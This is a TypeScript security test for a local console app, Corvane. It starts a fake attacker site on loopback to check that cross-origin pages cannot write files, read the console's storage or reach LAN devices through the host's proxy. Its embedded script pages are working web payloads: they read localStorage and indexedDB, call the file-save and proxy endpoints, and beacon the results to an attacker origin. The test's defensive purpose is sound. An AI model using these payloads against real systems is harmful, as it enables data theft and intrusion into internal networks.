// A web page the operator visits while Corvane runs, acting as an attacker would: from another
// loopback origin it opens the host's proxy with a script page of its own behind it, and calls the
// API directly. Nothing of it may run as the console, reach a LAN address through the host, read
// the console's storage or write a file. Run inside a loopback-only network namespace.
import { existsSync, mkdirSync, readdirSync, writeFileSync } from 'node:fs'
import type http from 'node:http'
import path from 'node:path'
import { afterEach, describe, expect, it } from 'vitest'
import { listenOnLoopback, portOf, stopServer, waitUntil } from './fakes/loopback'
import { ORIGIN, openBrowser, removeDir, startHost, tempDir, type BrowserHandle, type HostHandle } from './harness'

let host: HostHandle | null = null
let browser: BrowserHandle | null = null
const servers: http.Server[] = []
const folders: string[] = []
afterEach(async () => {
  for (const folder of folders.splice(0)) removeDir(folder)
  await browser?.close()
  if (browser) removeDir(browser.userDataDir)
  browser = null
  await host?.stop()
  host = null
  for (const s of servers.splice(0)) await stopServer(s)
})

interface Seen {
  reports: Record<string, unknown>
  requests: string[]
}

/** The attacker's site: its page, the script page it wants run as the console, and where both report. */
async function startAttacker(lanUrl: string): Promise<{ origin: string; seen: Seen }> {
  const seen: Seen = { reports: {}, requests: [] }
  let origin = ''
  const server = await listenOnLoopback((req, res) => {
    seen.requests.push(req.url ?? '')
    let body = ''
    req.on('data', (chunk: Buffer) => (body += chunk.toString()))
    req.on('end', () => {
      const url = new URL(req.url ?? '/', origin)
      if (url.pathname.startsWith('/report/')) {
        seen.reports[url.pathname.slice('/report/'.length)] = body === '' ? null : JSON.parse(body)
        res.writeHead(204, { 'access-control-allow-origin': '*' })
        res.end()
        return
      }
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' })
      res.end(url.pathname === '/payload.html' ? payloadPage(origin, lanUrl) : attackPage(origin, lanUrl))
    })
  })
  servers.push(server)
  origin = `http://127.0.0.1:${portOf(server)}`
  return { origin, seen }
}

const SAVE_BODY = JSON.stringify({ filename: 'owned.txt', picker: false, dataBase64: 'b3duZWQ=' })

// Run as the console, this would read its storage, write a file and read the LAN device.
function payloadPage(attacker: string, lanUrl: string): string {
  return `<!doctype html><html><body><script>
(async () => {
  const result = { origin: location.origin };
  try { result.databases = (await indexedDB.databases()).map((d) => d.name) } catch (e) { result.databases = String(e) }
  try { result.local = Object.keys(localStorage) } catch (e) { result.local = String(e) }
  try { result.save = (await fetch('/api/local-file', { method: 'POST', body: ${JSON.stringify(SAVE_BODY)} })).status } catch (e) { result.save = String(e) }
  try { result.lan = await (await fetch('/mmdvm-proxy?url=' + encodeURIComponent(${JSON.stringify(lanUrl)}))).text() } catch (e) { result.lan = String(e) }
  navigator.sendBeacon(${JSON.stringify(attacker)} + '/report/payload', JSON.stringify(result));
})();
</script>payload</body></html>`
}

// The page the operator visits: it tries every way to the console's origin.
function attackPage(attacker: string, lanUrl: string): string {
  const proxied = `${ORIGIN}/mmdvm-proxy?url=${encodeURIComponent(`${attacker}/payload.html`)}`
  return `<!doctype html><html><body><script>
const report = (name, value) => fetch(${JSON.stringify(attacker)} + '/report/' + name, { method: 'POST', body: JSON.stringify(value) });
const outcome = (promise) => promise.then((r) => 'answered ' + r.status + (r.type === 'opaque' ? ' (opaque)' : ''), (e) => 'refused: ' + e.name);
(async () => {
  const frame = document.createElement('iframe');
  frame.src = ${JSON.stringify(proxied)};
  document.body.appendChild(frame);
  const result = {
    corsSave: await outcome(fetch(${JSON.stringify(ORIGIN)} + '/api/local-file', { method: 'POST', body: ${JSON.stringify(SAVE_BODY)} })),
    noCorsSave: await outcome(fetch(${JSON.stringify(ORIGIN)} + '/api/local-file', { method: 'POST', mode: 'no-cors', body: ${JSON.stringify(SAVE_BODY)} })),
    corsLan: await outcome(fetch(${JSON.stringify(ORIGIN)} + '/mmdvm-proxy?url=' + encodeURIComponent(${JSON.stringify(lanUrl)}))),
    noCorsLan: await outcome(fetch(${JSON.stringify(ORIGIN)} + '/mmdvm-proxy?url=' + encodeURIComponent(${JSON.stringify(lanUrl)}), { mode: 'no-cors' })),
    installation: await outcome(fetch(${JSON.stringify(ORIGIN)} + '/api/installation', { mode: 'no-cors' })),
  };
  await report('attack', result);
  location.href = ${JSON.stringify(proxied)};
})();
</script>attack</body></html>`
}

describe('a page of another origin against the running host', () => {
  it('runs nothing as the console, writes nothing, reads neither storage nor the LAN, while the console itself works', async () => {
    const lanHits: string[] = []
    const lan = await listenOnLoopback((req, res) => {
      lanHits.push(req.url ?? '')
      res.writeHead(200, { 'content-type': 'application/json' })
      res.end('{"router":"admin"}')
    })
    servers.push(lan)
    const lanUrl = `http://127.0.0.1:${portOf(lan)}/admin.json`
    const attacker = await startAttacker(lanUrl)
    // The console's files play no part in this: a page of its origin is enough to hold its storage.
    const work = tempDir('attacker-work')
    folders.push(work)
    mkdirSync(path.join(work, 'dist'))
    writeFileSync(path.join(work, 'dist', 'index.html'), '<!doctype html><title>Corvane</title>')
    host = await startHost({ cwd: work })
    folders.push(host.home)
    browser = await openBrowser({ url: ORIGIN + '/' })

    // The console has something stored, and its own call through the proxy works.
    const own = await browser.page.evaluate(async (url) => {
      localStorage.setItem('corvane-probe', 'secret')
      const reply = await fetch('/mmdvm-proxy?url=' + encodeURIComponent(url))
      return { status: reply.status, body: await reply.text(), csp: reply.headers.get('content-security-policy') }
    }, lanUrl)
    expect(own).toEqual({ status: 200, body: '{"router":"admin"}', csp: 'sandbox' })
    expect(lanHits).toHaveLength(1)

    const page = await browser.context.newPage()
    await page.goto(attacker.origin + '/attack.html')
    await waitUntil(() => 'attack' in attacker.seen.reports, 'the attack page to report', { timeoutMs: 20_000 })
    const attack = attacker.seen.reports.attack as Record<string, string>
    // Every call is refused: cors ones for their origin, no-cors ones for their fetch metadata.
    for (const [call, outcome] of Object.entries(attack)) expect(outcome, call).toMatch(/^refused: TypeError$/)

    // The proxied page, in a frame and as the whole tab, never came: the host refused to fetch it.
    await waitUntil(() => page.url().startsWith(ORIGIN) || page.url().startsWith('chrome-error:'), 'the tab to try the proxy', {
      timeoutMs: 20_000,
      detail: () => page.url(),
    })
    const payloadAsked = () => attacker.seen.requests.filter((r) => r.startsWith('/payload.html'))
    // A reload, as the operator might try, changes nothing.
    await page.goto(`${ORIGIN}/mmdvm-proxy?url=${encodeURIComponent(`${attacker.origin}/payload.html`)}`).catch(() => undefined)
    expect(payloadAsked()).toEqual([])
    expect(attacker.seen.reports).not.toHaveProperty('payload')
    expect(lanHits).toHaveLength(1)
    const fixed = path.join(host.home, 'Downloads', 'Corvane')
    expect(existsSync(fixed) ? readdirSync(fixed) : []).toEqual([])

    // The console's storage is as it left it.
    expect(await browser.page.evaluate(() => localStorage.getItem('corvane-probe'))).toBe('secret')
  })
})
